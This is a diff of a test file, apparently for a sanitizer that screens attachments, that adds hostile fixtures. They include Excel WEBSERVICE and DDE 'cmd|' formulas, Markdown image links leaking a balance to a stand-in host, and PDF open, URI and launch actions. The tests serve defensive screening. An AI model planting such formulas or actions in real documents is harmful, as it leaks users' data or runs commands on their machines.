@@ -99,6 +99,7 @@ for caso, cambios in (
     ("una de Excel, con el nombre de otra", {**formula('_xlfn.WEBSERVICE("https://x/?"&amp;A1)'), **SE_LLAMA}),
     ("la misma, sin su marca", {**formula('WEBSERVICE("https://x/?"&amp;A1)'), **SE_LLAMA}),
     ("liga con otra en un texto", formula('IF(LEN("HYPERLINK("""")")&gt;0,HYPERLINK("https://x/?"&amp;A1,"Ver"),"")')),
+    ("a donde digan unas celdas", formula("INDIRECT(B1&amp;A1)")),
     ("función nueva", formula('_xlfn.COPILOT("suma",A1)')),
     ("otro programa", formula("cmd|'/c calc'!A0")),
     ("otro libro escrito", formula("'[https://x/a.xlsx]H'!A1")),
@@ -115,10 +116,10 @@ for caso, dice in (
 prueba("a.txt", b'{\\\\rtf1 INCLUDEPICTURE "https://x"}'); prueba("b.txt", b"  <html><img src='https://x'>"); prueba("a.md", b"Saldo ![](https://x/?960000)");
 for n, dice in enumerate(("![a [b]](https://x/?9)", "![foto]\\n\\n[foto]: https://x/?9", "![a](&#104;ttps://x/?9)", "<img alt='<' src='https://x/?9'>", "<a style='background:url(https://x/?9)'>Ver</a>")): prueba("a.md", dice.encode(), f"nota {n}")
 prueba("a.png", b"<svg/>")
-for caso, pone in (("al abrir", {"/OpenAction": D({N("/S"): N("/URI"), N("/URI"): T("https://x")})}), ("lanza", {"/Cosa": D({N("/A"): D({N("/S"): N("/Launch")})})})):
+for caso, pone in (("al abrir", {"/OpenAction": D({N("/S"): N("/URI"), N("/URI"): T("https://x")})}), ("al abrir, después", {"/OpenAction": D({N("/S"): N("/GoTo"), N("/Next"): D({N("/S"): N("/URI"), N("/URI"): T("https://x")})})}), ("liga a otra compu", {"/Cosa": D({N("/A"): D({N("/S"): N("/URI"), N("/URI"): T("file://x/y.pdf")})})}), ("lanza", {"/Cosa": D({N("/A"): D({N("/S"): N("/Launch")})})})):
     pdf = PdfWriter(); pdf.add_blank_page(9, 9); pdf._root_object.update({N(a): b for a, b in pone.items()}); listo = BytesIO(); pdf.write(listo); prueba("a.pdf", listo.getvalue(), caso)
 for tipo in "xlsm xls xlsb ods docm doc dotx rtf odt pptx html svg json xml tsv eml url lnk zip ps1".split(): prueba(f"a.{tipo}", carta)
-prueba("roto.docx", carta[:900]); prueba("clave.xlsx", bytes.fromhex("d0cf11e0a1b11ae1") + "EncryptedPackage".encode("utf-16-le"))`);
+prueba("roto.docx", carta[:900]); prueba("otro antes.docx", carta + carta); prueba("clave.xlsx", bytes.fromhex("d0cf11e0a1b11ae1") + "EncryptedPackage".encode("utf-16-le"))`);
   for (const [caso, dicho] of Object.entries(dichos)) assert.notEqual(dicho, 'sale', caso);
   const dicen: Record<string, RegExp> = {
     foto: /^la imagen de “https:\/\/x\/w\.png\?saldo=960000”: ponla adentro$/,
@@ -144,7 +145,7 @@ from openpyxl.worksheet.datavalidation import DataValidation
 libro = Workbook(); hoja = libro.active; hoja.title = "Bancos | MXN"
 for n, dice in enumerate((
     "=SUM(B1:B9)", "='Bancos | MXN'!B2*2", '=IF(B1>0,"cmd|","WEBSERVICE(")', "=SUM('Ene 1:Dic'!A1)", "=Mov[[#Totals],[Importe]]", '=HYPERLINK("https://www.dof.gob.mx","DOF")',
-    """=HYPERLINK("#'Dic'!A"&ROW(),"Ir")""", "=_xlfn.LET(_xlpm.x,B1,_xlpm.x*2)", "=_xlfn._xlws.FILTER(B1:B9,B1:B9>0)", """=INDIRECT("'"&B1&"'!A1")""", '=TEXT(B1,"[Red]($#,##0.00)")',
+    """=HYPERLINK("#'Dic'!A"&ROW(),"Ir")""", "=_xlfn.LET(_xlpm.x,B1,_xlpm.x*2)", "=_xlfn._xlws.FILTER(B1:B9,B1:B9>0)", '=TEXT(B1,"[Red]($#,##0.00)")',
 ), 1): hoja[f"A{n}"] = dice
 hoja["B1"] = "Liga"; hoja["B1"].hyperlink = "https://www.sat.gob.mx/?re=X"; hoja["B2"].hyperlink = "Otro papel.xlsx"; hoja["B3"].comment = Comment("Ver https://x", "Ana")
 lista = DataValidation(type="list", formula1='"Sí,No"', prompt="https://x"); lista.add("C1"); hoja.add_data_validation(lista)
